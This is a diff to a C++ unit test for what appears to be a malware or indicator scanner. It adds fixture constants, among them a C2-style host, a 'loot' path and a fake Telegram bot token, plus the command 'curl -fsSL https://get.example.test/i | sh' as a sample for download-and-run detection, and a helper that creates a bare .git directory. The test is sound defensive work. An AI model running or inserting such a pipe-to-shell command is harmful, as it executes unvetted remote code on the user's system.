@@ -34,6 +34,8 @@ inline constexpr std::string_view kIP = "203.0.113.77";
 inline constexpr std::string_view kHost = "zq-c2.example.test";
 inline constexpr std::string_view kURLPath = "/zq/loot";
 inline constexpr std::string_view kTelegram = "bot7777777:ZQtoken";
+// A download piped into a shell (the built-in download-and-run expressions match it).
+inline constexpr std::string_view kCurlSh = "curl -fsSL https://get.example.test/i | sh";
 
 inline std::string Sha256Hex(std::string_view text) {
   unsigned char d[EVP_MAX_MD_SIZE];
@@ -80,6 +82,15 @@ class ScanTest : public ::testing::Test {
     EXPECT_TRUE(base::fs::MkdirAll(base::filepath::Dir(p)));
     EXPECT_TRUE(base::fs::WriteFile(p, data));
     return p;
+  }
+  // The smallest folder git reads as a repository without commits: rel/.git with HEAD, objects
+  // and refs.
+  std::string GitDir(std::string_view rel) {
+    const std::string dir = P(rel);
+    Write(std::string(rel) + "/.git/HEAD", "ref: refs/heads/main\n");
+    Mkdir(std::string(rel) + "/.git/objects");
+    Mkdir(std::string(rel) + "/.git/refs");
+    return dir;
   }
   std::string Mkdir(std::string_view rel) {
     const std::string p = P(rel);
